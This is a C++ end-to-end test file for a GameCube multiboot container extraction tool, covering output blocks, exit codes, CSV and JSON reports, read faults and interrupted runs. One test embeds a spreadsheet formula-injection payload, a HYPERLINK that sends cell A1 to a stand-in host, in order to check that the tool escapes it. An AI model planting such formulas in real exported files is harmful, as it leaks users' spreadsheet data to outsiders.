// A shelf of containers in one run, through the real tool: one block per
// container between one banner and one closing line, the summary, the exit
// codes, the CSV report read back by Python and compared with the JSON
// document, a container whose head cannot be read, and a run interrupted
// part way.
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/wait.h>

#include <algorithm>
#include <iterator>
#include <nlohmann/json.hpp>
#include <sstream>

#include "e2e/expected_output.h"
#include "e2e/output_safety.h"
#include "e2e/test_files.h"
#include "e2e/tool_runner.h"
#include "eio_shim/eio_fault.h"
#include "fixture/gcm_fixture.h"

namespace {

using fixture::BuildGcm;
using fixture::Container;
using fixture::FstNode;
using nlohmann::json;

// The first image of each container starts at this offset and the second at kSecond; cut.gcm ends
// at kSecond + 0x20000 = 0x120000, so its second image keeps only 0x20000 (131,072) bytes.
constexpr std::uint32_t kStart = 0x8000;
constexpr std::uint32_t kSecond = 0x100000;
// Tests remove this line from a run's end by its length, std::size(kClosing) - 1, which leaves out
// the terminating null.
constexpr char kClosing[] = "Woohoo... Everything's done !\n";

// Each test gets a fresh TempDir holding one.gcm (two whole images), cut.gcm (one whole image, one
// cut short), plain.bin, short.gcm and an empty out folder.
class ShelfTest : public testing::Test {
 protected:
  void SetUp() override {
    // Two images; then two more, the second cut by the container's end.
    fixture::GcmImage image;
    // All four images share this root. big.bin's 300,000 bytes cannot fit in the 131,072 bytes
    // left to cut.gcm's second image, which is why its row names big.bin as missing.
    image.root = {FstNode::File("a.bin", 100), FstNode::File("big.bin", 300000)};
    // The lambda writes into the shared image before each build, so each image takes the title and
    // code of its own call; the calls must stay in this order.
    const auto built = [&](const char* title, const char* game_code) {
      image.title = title;
      image.game_code = game_code;
      return BuildGcm(image).bytes;
    };
    Container()
        .AddImage(kStart, built("FIRST", "GZFE01"))
        .AddImage(kSecond, built("SECOND", "GZSE01"))
        .WriteTo(dir_.Path("one.gcm"));
    // THIRD is built into a variable before the next container is chained, so its bytes are fixed
    // before the lambda changes the shared image again.
    const fixture::Bytes third = built("THIRD", "GZTJ01");
    image.game_code = "GZCP01";
    Container()
        .AddImage(kStart, third)
        .AddImage(kSecond, built("CUT SHORT", "GZCP01"))
        .TruncatedTo(kSecond + 0x20000)
        .WriteTo(dir_.Path("cut.gcm"));
    // plain.bin is 100 bytes with no container in it. Runs given only files like this end with
    // code 2, and runs where another container gave images end with code 3.
    e2e::WriteFile(dir_.Path("plain.bin"), std::string(100, 'x'));
    e2e::WriteFile(dir_.Path("short.gcm"), "COBRA");  // its head cannot be read whole
    e2e::MakeDirectory(dir_.Path("out"));
  }

  // Strips carriage returns from both streams, so the expected texts, which use "\n" only, match
  // on every target.
  ToolRun Run(const std::vector<std::string>& args, const std::string& shell_prefix = "") {
    ToolRun run = RunTool(args, dir_.Root(), shell_prefix);
    run.out = e2e::WithoutCr(run.out);
    run.err = e2e::WithoutCr(run.err);
    return run;
  }

  // The report's rows as Python's csv module reads them.
  json ReportRows(const std::string& name) {
    // csv.DictReader keys each row by the header line, and every value comes back as a string.
    // Numbers from the JSON document must therefore be compared as decimal text. A failed Python
    // run is only an EXPECT, so json::parse then throws on its output.
    const ToolRun python = RunProgram({"python3", "-c",
                                       "import csv,json,sys\n"
                                       "with open(sys.argv[1],newline='',encoding='utf-8') as f:\n"
                                       "  print(json.dumps(list(csv.DictReader(f,strict=True))))",
                                       name},
                                      dir_.Root());
    EXPECT_EQ(python.exit_code, 0) << python.err;
    return json::parse(python.out);
  }

  // Gives each run an empty out folder, so images written by an earlier run cannot change what the
  // next run writes or prints.
  void ClearOutputs() {
    std::filesystem::remove_all(dir_.Path("out"));
    e2e::MakeDirectory(dir_.Path("out"));
  }

  e2e::TempDir dir_;
};

TEST_F(ShelfTest, EachContainerGivesItsOwnBlockBetweenOneBannerAndOneClosingLine) {
  // The combined summary counts one.gcm's two whole images and cut.gcm's THIRD (whole) and CUT
  // SHORT (incomplete).
  const std::string banner = e2e::Banner();
  const std::string summary =
      "\nSummary: 4 image(s) in 2 container(s): 3 whole, 1 incomplete.\n"
      "  cut.gcm #2 GZCP01 \"CUT SHORT\": incomplete\n";
  const struct {
    const char* command;
    std::vector<std::string> after;  // the words after the containers
    // closes says whether the run's standard output ends with kClosing; the -t run with --quiet
    // does not.
    bool closes;
  } cases[] = {
      {"-l", {}, true},
      {"-t", {"--quiet"}, false},
      {"-a", {"out", "--quiet"}, true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.command);
    // Builds the command line as the command, then the containers, then the words after them,
    // emptying out first.
    const auto run = [&](std::vector<std::string> containers) {
      containers.insert(containers.begin(), c.command);
      containers.insert(containers.end(), c.after.begin(), c.after.end());
      ClearOutputs();
      return Run(containers);
    };
    // Each container alone: its block is what the run shows between the
    // banner and the closing line, or its own summary after an image that is
    // not whole.
    std::string blocks;
    for (const char* container : {"one.gcm", "cut.gcm"}) {
      const ToolRun alone = run({container});
      ASSERT_EQ(alone.out.compare(0, banner.size(), banner), 0) << alone.out;
      // The block ends at whichever comes first: the start of the closing line or the container's
      // own summary. For one.gcm, find returns npos, so min picks the size minus the closing line.
      // For cut.gcm, find stops at the "\n" that opens its summary.
      const std::size_t end = std::min(alone.out.size() - (c.closes ? std::size(kClosing) - 1 : 0),
                                       alone.out.find("\nSummary: 2 image(s) in 1 container(s)"));
      // Consecutive blocks are separated by a newline in the expected output.
      if (!blocks.empty()) blocks += "\n";
      blocks += alone.out.substr(banner.size(), end - banner.size());
    }
    // Together, the run must print exactly the banner, both blocks, the combined summary and, for
    // -l and -a, one closing line. It exits with 3 because one image is incomplete.
    const ToolRun both = run({"one.gcm", "cut.gcm"});
    EXPECT_EQ(both.exit_code, 3);
    EXPECT_EQ(both.out, banner + blocks + summary + (c.closes ? kClosing : "")) << both.err;
  }

  // -j: one document, each container's object as its own document.
  const ToolRun json_run = Run({"-j", "one.gcm", "cut.gcm"});
  EXPECT_EQ(json_run.exit_code, 3);
  const json containers = json::parse(json_run.out).at("containers");
  ASSERT_EQ(containers.size(), 2u);
  EXPECT_EQ(containers[0], json::parse(Run({"-j", "one.gcm"}).out));
  EXPECT_EQ(containers[1], json::parse(Run({"-j", "cut.gcm"}).out));
}

TEST_F(ShelfTest, AContainerThatGivesNothingIsDamageWhenAnotherGaveImages) {
  const struct {
    std::vector<std::string> args;
    int exit_code;
  } cases[] = {
      {{"-l", "one.gcm", "one.gcm"}, 0},  // given twice, read once
      {{"-t", "one.gcm", "plain.bin"}, 3},   {{"-t", "plain.bin", "one.gcm"}, 3},
      {{"-j", "plain.bin", "one.gcm"}, 3},   {{"-t", "plain.bin", "plain.bin"}, 2},
      {{"-t", "one.gcm", "short.gcm"}, 3},   {{"-l", "short.gcm", "one.gcm"}, 3},
      {{"-t", "short.gcm", "plain.bin"}, 2}, {{"-t", "one.gcm", "cut.gcm"}, 3},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(testing::PrintToString(c.args));
    EXPECT_EQ(Run(c.args).exit_code, c.exit_code);
  }
}

TEST_F(ShelfTest, AContainerWhoseHeadReadsAsZerosHidesNoContainerAfterIt) {
  // 64 KiB of zeros: the head reads fine but holds no valid image, and the containers named after
  // it must still be shown.
  e2e::WriteFile(dir_.Path("zero.gcm"), std::string(0x10000, '\0'));
  const std::string none =
      "Selected file: \"zero.gcm\".\nError: This isn't a valid multiboot image.\n";
  const struct {
    std::vector<std::string> args;
    std::vector<std::string> shown;  // in this order
    int exit_code;
  } cases[] = {
      {{"-l", "--brief", "one.gcm", "zero.gcm", "cut.gcm"},
       {"\"one.gcm\"", none, "\"cut.gcm\"", "Summary: 4 image(s) in 3 container(s)"},
       3},
      {{"-a", "one.gcm", "zero.gcm", "cut.gcm", "out", "--quiet"},
       {"\"one.gcm\"", none, "\"cut.gcm\"", "\"third.gcm\" done",
        "Summary: 4 image(s) in 3 container(s)"},
       3},
      {{"-a", "one.gcm", "cut.gcm", "zero.gcm", "out"},
       {"\"one.gcm\"", "\"cut.gcm\"", none, "Summary: 4 image(s) in 3 container(s)"},
       3},
      // The command lines of one container and no option read as they did.
      {{"-l", "one.gcm", "zero.gcm", "cut.gcm"}, {"\"one.gcm\"", kClosing}, 0},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(testing::PrintToString(c.args));
    ClearOutputs();
    const ToolRun run = Run(c.args);
    EXPECT_EQ(run.exit_code, c.exit_code) << run.err;
    std::size_t at = 0;
    // Each text is searched for from where the previous one was found, so all of them must appear
    // in the listed order.
    for (const std::string& text : c.shown) {
      at = run.out.find(text, at);
      ASSERT_NE(at, std::string::npos) << text << " in\n" << run.out;
    }
    // zero.gcm is absent from the output exactly in the last case, the only one with two shown
    // texts. There the single-container command line reads just one.gcm.
    EXPECT_EQ(run.out.find("zero.gcm") == std::string::npos, c.shown.size() == 2);
  }
}

TEST_F(ShelfTest, OneContainerWithAnImageNotWholeEndsWithItsSummaryInRunsWithOptions) {
  const std::string summary =
      "\nSummary: 2 image(s) in 1 container(s): 1 whole, 1 incomplete.\n"
      "  cut.gcm #2 GZCP01 \"CUT SHORT\": incomplete\n";
  const struct {
    std::vector<std::string> args;
    std::string end;  // what the standard output ends with; empty: no summary
  } cases[] = {
      {{"-a", "cut.gcm", "out", "--quiet"}, summary + kClosing},
      {{"-t", "cut.gcm", "--quiet"}, summary},
      {{"-l", "--brief", "cut.gcm"}, summary + kClosing},
      {{"-a", "one.gcm", "out", "--quiet"}, ""},
      {{"-a", "cut.gcm", "out"}, ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(testing::PrintToString(c.args));
    ClearOutputs();
    const ToolRun run = Run(c.args);
    // Code 0 only for the one.gcm case. Every cut.gcm run ends with code 3, even when it prints no
    // summary.
    EXPECT_EQ(run.exit_code, c.end.empty() && c.args[1] == "one.gcm" ? 0 : 3);
    if (c.end.empty()) {
      EXPECT_EQ(run.out.find("Summary:"), std::string::npos) << run.out;
    } else {
      ASSERT_GE(run.out.size(), c.end.size());
      EXPECT_EQ(run.out.substr(run.out.size() - c.end.size()), c.end) << run.out;
    }
  }
}

TEST_F(ShelfTest, TheReportHoldsWhatTheJsonDocumentSaysOfEveryImage) {
  const ToolRun json_run = Run({"-j", "one.gcm", "cut.gcm", "--hash"});
  ASSERT_EQ(json_run.exit_code, 3) << json_run.err;
  // The images are flattened in container order, then image order; the report's rows must follow
  // the same order.
  std::vector<std::pair<std::string, json>> images;
  const json document = json::parse(json_run.out);
  for (const json& container : document.at("containers")) {
    for (const json& image : container.at("images")) {
      images.emplace_back(container.at("container"), image);
    }
  }
  ASSERT_EQ(images.size(), 4u);
  // command is a std::string, so the comparisons with "-a" compare text rather than pointers.
  for (const std::string command : {"-t", "-a"}) {
    SCOPED_TRACE(command);
    ClearOutputs();
    std::vector<std::string> args = {command, "one.gcm", "cut.gcm"};
    if (command == "-a") args.push_back("out");
    args.insert(args.end(), {"--hash", "--quiet", "--report", "r.csv"});
    const ToolRun run = Run(args);
    EXPECT_EQ(run.exit_code, 3) << run.err;
    const std::string bytes = e2e::ReadFile(dir_.Path("r.csv"));
    // The header line is compared up to and including its first '\n', so it must end in "\r\n".
    EXPECT_EQ(bytes.substr(0, bytes.find('\n') + 1),
              "container,number,offset,game_id,disc,version,region,title,status,"
              "unreadable_sectors,untried_sectors,missing_files,damaged_files,output,size,crc32,"
              "md5,sha1,dat,dat_name\r\n");
    const json rows = ReportRows("r.csv");
    ASSERT_EQ(rows.size(), images.size());
    for (std::size_t i = 0; i < images.size(); ++i) {
      const auto& [container, image] = images[i];
      const json& row = rows[i];
      SCOPED_TRACE(row.dump());
      EXPECT_EQ(row["container"], container);
      // The CSV gives strings, so a JSON number such as 1 is compared as "1".
      EXPECT_EQ(row["number"], std::to_string(image["number"].get<int>()));
      EXPECT_EQ(row["offset"], std::to_string(image["start_offset"].get<std::uint64_t>()));
      EXPECT_EQ(row["game_id"], image["game_id"]);
      EXPECT_EQ(row["status"], image["status"]);
      for (const char* hash : {"crc32", "md5", "sha1"}) EXPECT_EQ(row[hash], image[hash]);
      // Only -a writes images, so the output column is empty for -t.
      EXPECT_EQ(row["output"], command == "-a" ? image["output_name"] : "");
    }
    // rows[3] is cut.gcm #2, CUT SHORT; only big.bin is missing from it.
    EXPECT_EQ(rows[3]["missing_files"], "big.bin");
  }
}

TEST_F(ShelfTest, AReportReplacesOnlyAReportThatThisToolWrote) {
  // Writes out/first.gcm, an image that the second case must refuse to overwrite as a report.
  ASSERT_EQ(Run({"-a", "one.gcm", "out", "--quiet"}).exit_code, 0);
  e2e::WriteFile(dir_.Path("empty.csv"), "");
  e2e::WriteFile(dir_.Path("r.csv.partial"), "notes\n");
  // Taken after setup: each refused run must leave the whole directory exactly as it was.
  const e2e::Snapshot before = e2e::TakeSnapshot(dir_.Root());
  const struct {
    std::vector<std::string> args;
    const char* refused;  // as the refusal names it
  } cases[] = {
      // The option takes the next word: a shell's pattern hands it a container.
      {{"-t", "--report", "one.gcm", "cut.gcm"}, "one.gcm"},
      {{"-a", "cut.gcm", "out", "--report", "out/first.gcm"}, "out/first.gcm"},
      {{"-t", "cut.gcm", "--report", "empty.csv"}, "empty.csv"},
      {{"-t", "cut.gcm", "--report", "out"}, "out"},
      // A killed run's report is left under this name.
      {{"-t", "cut.gcm", "--report", "r.csv"}, "r.csv.partial"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(testing::PrintToString(c.args));
    const ToolRun run = Run(c.args);
    // A refusal ends the run with 255 before any container is read; standard output holds only the
    // banner and the refusal.
    EXPECT_EQ(run.exit_code, 255);
    EXPECT_EQ(run.out, e2e::Banner() + "Error: Output file \"" + c.refused +
                           "\" exists and is not a report that this tool wrote; not replaced. "
                           "Stop.\n");
    EXPECT_EQ(e2e::TakeSnapshot(dir_.Root()), before);
  }
  // An earlier run's report is replaced, and so is a killed run's.
  std::filesystem::remove(dir_.Path("r.csv.partial"));
  ASSERT_EQ(Run({"-t", "one.gcm", "--report", "r.csv"}).exit_code, 0);
  std::filesystem::rename(dir_.Path("r.csv"), dir_.Path("r.csv.partial"));
  for (int run = 0; run < 2; ++run) {
    ASSERT_EQ(Run({"-t", "one.gcm", "--report", "r.csv"}).exit_code, 0);
    EXPECT_EQ(ReportRows("r.csv").size(), 2u);
  }
}

// Cells starting with "=", "+" or "-" are prefixed with an apostrophe: "-odd.gcm" becomes
// "'-odd.gcm", quoted in the raw bytes right after the header's CRLF.
TEST_F(ShelfTest, AReportCellThatASpreadsheetWouldRunIsText) {
  fixture::GcmImage image;
  image.root = {FstNode::File("a.bin", 100)};
  image.title = "=HYPERLINK(\"http://example.invalid/?\"&A1,\"open\")";
  image.game_code = "+ZHE01";
  Container().AddImage(kStart, BuildGcm(image).bytes).WriteTo(dir_.Path("-odd.gcm"));
  ASSERT_EQ(Run({"-t", "-odd.gcm", "--report", "r.csv"}).exit_code, 0);
  const std::string bytes = e2e::ReadFile(dir_.Path("r.csv"));
  EXPECT_NE(bytes.find("\r\n\"'-odd.gcm\",1,"), std::string::npos) << bytes;
  const json rows = ReportRows("r.csv");
  ASSERT_EQ(rows.size(), 1u);
  EXPECT_EQ(rows[0]["container"], "'-odd.gcm");
  EXPECT_EQ(rows[0]["game_id"], "'+ZHE01");
  EXPECT_EQ(rows[0]["title"], "'" + image.title);
  EXPECT_EQ(rows[0]["status"], "whole");
}

TEST_F(ShelfTest, EachOfManyContainersIsLookedAtAFewTimesOnly) {
  if (e2e::TargetIsWindows()) GTEST_SKIP() << "system calls counted on Linux";
  if (std::system("command -v strace >/dev/null") != 0) GTEST_SKIP() << "strace is missing";
  // Containers of no image: the table ends at once.
  constexpr std::size_t kContainers = 500;
  e2e::MakeDirectory(dir_.Path("shelf"));
  // -f follows child processes, -c counts calls per system call, and -o puts the table into
  // calls.txt.
  std::vector<std::string> command = {"strace", "-f", "-c", "-o", "calls.txt", ToolPath(), "-l"};
  for (std::size_t i = 0; i < kContainers; ++i) {
    const std::string name = "shelf/" + std::to_string(i) + ".gcm";
    // Every container is the same 72 bytes, so each one is listed with 0 images.
    e2e::WriteFile(dir_.Path(name), "COBRAMB1" + std::string(64, '\0'));
    command.push_back(name);
  }
  const ToolRun run = RunProgram(command, dir_.Root());
  std::size_t listed = 0;
  // Counts every occurrence, moving one character past each match so the next search finds the
  // next one.
  for (std::size_t at = 0; (at = run.out.find("contains 0 GCM image(s)", at)) != std::string::npos;
       ++at) {
    ++listed;
  }
  ASSERT_EQ(listed, kContainers) << run.err;
  // strace's table: % time, seconds, usecs/call, calls, [errors,] syscall.
  std::istringstream table(e2e::ReadFile(dir_.Path("calls.txt")));
  std::size_t looks = 0;
  for (std::string line; std::getline(table, line);) {
    std::istringstream words(line);
    std::vector<std::string> fields{std::istream_iterator<std::string>(words), {}};
    // Rows with at least five fields whose system call name contains "stat" are summed. fields[3]
    // is the calls column, since the optional errors column comes after it. The header, separator
    // and total rows fail this test.
    if (fields.size() >= 5 && fields.back().find("stat") != std::string::npos) {
      looks += std::stoul(fields[3]);
    }
  }
  // Comparing each container with every earlier one took a quarter of a
  // million.
  EXPECT_GT(looks, kContainers);
  // With 500 containers, the total must fall between 500 and 10,000.
  EXPECT_LT(looks, 20 * kContainers);
}

TEST_F(ShelfTest, AReportThatCannotBeWrittenEndsTheRunAndLeavesNothing) {
  if (e2e::TargetIsWindows()) GTEST_SKIP() << "a full file system mounted on Linux";
  e2e::MakeDirectory(dir_.Path("full"));
  // A 4 KiB tmpfs filled by the 4096-byte filler, so writing the report fails. The run must end
  // with code 1 and leave no report, no .partial and no temporary file.
  const e2e::Mount full("mount -t tmpfs -o size=4k tmpfs " + dir_.Path("full"), dir_.Path("full"));
  if (!full.Mounted()) GTEST_SKIP() << "cannot mount a file system here";
  e2e::WriteFile(dir_.Path("full/filler"), std::string(4096, 'x'));
  const ToolRun run = Run({"-t", "one.gcm", "--report", "full/r.csv"});
  EXPECT_EQ(run.exit_code, 1);
  EXPECT_NE(run.err.find("Exception EInOutError"), std::string::npos) << run.err;
  EXPECT_FALSE(std::filesystem::exists(dir_.Path("full/r.csv")));
  EXPECT_FALSE(std::filesystem::exists(dir_.Path("full/r.csv.partial")));
  EXPECT_EQ(e2e::TemporaryFilesIn(dir_.Path("full")), std::vector<std::string>{});
}

TEST_F(ShelfTest, TheReportNamesEveryDamagedFileWhereWarningsNameTen) {
  // Twelve files, each in sectors of its own, all in a bad area of the map.
  fixture::GcmImage image;
  // Twelve files of 4096 bytes each, with alignment 0x800 and first file at 0x10000. With kStart =
  // 0x8000, the bad area starts at 0x18000.
  for (int i = 1; i <= 12; ++i) image.root.push_back(FstNode::File("f" + std::to_string(i), 4096));
  image.files.alignment = 0x800;
  image.files.first_file = 0x10000;
  const fixture::BuiltGcm built = BuildGcm(image);
  Container().AddImage(kStart, built.bytes).WriteTo(dir_.Path("bad.gcm"));
  const std::uint64_t bad = kStart + 0x10000;
  const std::uint64_t end = kStart + built.data_end;
  // The map's first line is the position; then each row gives start, size and state: good up to
  // bad, bad from bad to the data's end, good for 0x100000 after it.
  e2e::WriteFile(dir_.Path("bad.map"), "0 +\n0 " + std::to_string(bad) + " +\n" +
                                           std::to_string(bad) + " " + std::to_string(end - bad) +
                                           " -\n" + std::to_string(end) + " 0x100000 +\n");
  std::string listed, every;
  for (int i = 1; i <= 12; ++i) {
    const std::string name = "f" + std::to_string(i);
    // Warnings name ten files and add "and 2 more". The report joins all twelve with '|', as in
    // "f1|f2|...|f12".
    if (i <= 10) listed += "  damaged: " + name + "\n";
    every += (i == 1 ? "" : "|") + name;
  }
  listed += "  and 2 more\n";
  const struct {
    std::vector<std::string> args;
    bool on_output;  // -t lists them under its line, -a under its warning
  } cases[] = {
      {{"-t", "bad.gcm"}, true},
      {{"-a", "bad.gcm", "out", "--salvage", "--quiet"}, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.args[0]);
    std::vector<std::string> args = c.args;
    args.insert(args.end(), {"--map", "bad.map", "--report", "r.csv"});
    const ToolRun run = Run(args);
    EXPECT_EQ(run.exit_code, 3) << run.err;
    // -t lists the files on standard output only, and -a with --salvage on standard error only.
    EXPECT_NE((c.on_output ? run.out : run.err).find(listed), std::string::npos)
        << run.out << run.err;
    EXPECT_EQ((c.on_output ? run.err : run.out).find("damaged: "), std::string::npos) << run.err;
    const json rows = ReportRows("r.csv");
    ASSERT_EQ(rows.size(), 1u);
    EXPECT_EQ(rows[0]["damaged_files"], every);
  }
}

TEST_F(ShelfTest, WindowsTakesAPatternAndAReportInAFolderNamedWithEitherSlash) {
  if (!e2e::TargetIsWindows()) GTEST_SKIP() << "POSIX shells expand patterns themselves";
  e2e::MakeDirectory(dir_.Path("sub"));
  for (const char* name : {"one.gcm", "cut.gcm"}) {
    std::filesystem::copy_file(dir_.Path(name), dir_.Path(std::string("sub/") + name));
  }
  // The pattern is quoted, so the tool expands it itself. The summary line names cut.gcm without
  // its folder.
  const ToolRun run = Run({"-t", "sub/*.gcm", "--quiet", "--report", "sub/r.csv"});
  EXPECT_EQ(run.exit_code, 3) << run.out;
  EXPECT_NE(run.out.find("Selected file: \"sub/one.gcm\"."), std::string::npos) << run.out;
  EXPECT_NE(run.out.find("\n  cut.gcm #2 GZCP01 \"CUT SHORT\": incomplete\n"), std::string::npos);
  EXPECT_EQ(ReportRows("sub/r.csv").size(), 4u);
}

TEST_F(ShelfTest, AContainerWhoseHeadCannotBeReadCostsItselfOnly) {
  if (e2e::TargetIsWindows()) GTEST_SKIP() << "read errors are injected on Linux";
  // Injects a read error over the first bytes of cut.gcm, its head, in each run that uses prefix.
  const std::string prefix = eio::ShellPrefix({dir_.Path("cut.gcm"), {{0, 8}}});
  const std::string banner = e2e::Banner();
  const std::string warning = "Warning: \"cut.gcm\" cannot be read: input/output error.\n";
  // In its place, after the line that names it.
  const ToolRun test = Run({"-t", "one.gcm", "cut.gcm", "--quiet"}, prefix);
  EXPECT_EQ(test.exit_code, 3);
  EXPECT_EQ(test.err, warning);
  // The two-container run prints one.gcm's output unchanged, then only cut.gcm's selection line,
  // and a summary counting both containers.
  EXPECT_EQ(test.out, Run({"-t", "one.gcm", "--quiet"}).out +
                          "\nSelected file: \"cut.gcm\".\n\nSummary: 2 image(s) in 2 "
                          "container(s): 2 whole.\n");
  const ToolRun list = Run({"-l", "cut.gcm", "one.gcm"}, prefix);
  EXPECT_EQ(list.exit_code, 3);
  EXPECT_EQ(list.err, warning);
  EXPECT_EQ(list.out.find("Selected file: \"cut.gcm\".\n\nThis image file contains 2"),
            banner.size())
      << list.out;

  const ToolRun json_run = Run({"-j", "cut.gcm", "one.gcm"}, prefix);
  EXPECT_EQ(json_run.exit_code, 3);
  EXPECT_EQ(json_run.err, "");
  // In JSON, the failed container keeps its name and the error text only, and nothing goes to
  // standard error.
  EXPECT_EQ(json::parse(json_run.out).at("containers")[0],
            json({{"container", "cut.gcm"}, {"error", "input/output error"}}));

  // No container gave images: nothing done. Alone, the run ends as any read
  // error of the head ends it.
  EXPECT_EQ(Run({"-t", "cut.gcm", "plain.bin"}, prefix).exit_code, 2);
  const ToolRun alone = Run({"-t", "cut.gcm"}, prefix);
  // Alone, with no other container to report, the tool ends on its own I/O error with code 1.
  EXPECT_EQ(alone.exit_code, 1);
  EXPECT_NE(alone.err.find("Erreur E/S 1117."), std::string::npos) << alone.err;
}

TEST_F(ShelfTest, ALogHoldsEveryLineWrittenBeforeTheRunWasEnded) {
  if (e2e::TargetIsWindows()) GTEST_SKIP() << "POSIX signals and reads stalled on Linux";
  // The second image's data stall, as a failing drive's retries do, with
  // little written: standard output into a pipe holds every line so far.
  eio::Fault stall{dir_.Path("one.gcm"), {{kSecond + 0x20000, kSecond + 0x20800}}};
  stall.stalls = true;
  // Starts the tool through env with the fault's variables set, so only this run sees the stall.
  std::vector<std::string> launcher = {"env"};
  for (const std::string& variable : eio::Variables(stall)) launcher.push_back(variable);
  e2e::StalledRun run({"-a", "one.gcm", "out", "--quiet"}, dir_.Root(),
                      e2e::StalledRun::Output::kPipe, launcher);
  ASSERT_TRUE(run.WaitInTheMiddleOfTheCopy(dir_.Path("out")));
  run.Signal(SIGTERM);
  const int status = run.Wait();
  EXPECT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == SIGTERM) << status;
  const std::string out = e2e::WithoutCr(run.Out());
  // Lines written before SIGTERM, including the first image's done line and the second image's
  // title, must all have reached the pipe.
  EXPECT_NE(out.find("Dumping to \"first.gcm\" done !\n"), std::string::npos) << out;
  EXPECT_NE(out.find("Game Title.............: SECOND\n"), std::string::npos) << out;
}

TEST_F(ShelfTest, AnInterruptedRunLeavesTheReportOfTheImagesDone) {
  if (e2e::TargetIsWindows()) GTEST_SKIP() << "POSIX signals";
  // The second container's image is far more progress than a pipe holds: the
  // run waits there. The tool opens it, in a folder of its own, once the
  // first container's images are done.
  e2e::MakeDirectory(dir_.Path("big"));
  e2e::BackupContainer(2000 * 65536, false).WriteTo(dir_.Path("big/big.gcm"));
  // A signal it catches gives the report its name; a kill leaves it under
  // the name it has while written.
  const std::pair<int, const char*> cases[] = {{SIGINT, "r.csv"}, {SIGKILL, "r.csv.partial"}};
  for (const auto& [signal_number, name] : cases) {
    SCOPED_TRACE(name);
    ClearOutputs();
    e2e::StalledRun run({"-a", "one.gcm", "big/big.gcm", "out", "--report", "r.csv"}, dir_.Root(),
                        e2e::StalledRun::Output::kPipe);
    // The tool waits in big.gcm's copy; by then both images of one.gcm are done and in the report.
    ASSERT_TRUE(run.WaitInTheMiddleOfTheCopy(dir_.Path("big")));
    run.Signal(signal_number);
    const int status = run.Wait();
    EXPECT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == signal_number) << status;
    const json rows = ReportRows(name);
    ASSERT_EQ(rows.size(), 2u);
    for (const json& row : rows) {
      EXPECT_EQ(row["container"], "one.gcm");
      EXPECT_EQ(row["status"], "whole");
    }
    // Once the report is removed, neither name may remain and no temporary file may stay in the
    // test directory.
    std::filesystem::remove(dir_.Path(name));
    for (const char* report : {"r.csv", "r.csv.partial"}) {
      EXPECT_FALSE(std::filesystem::exists(dir_.Path(report))) << report;
    }
    EXPECT_EQ(e2e::TemporaryFilesIn(dir_.Root()), std::vector<std::string>{});
  }
}

}  // namespace
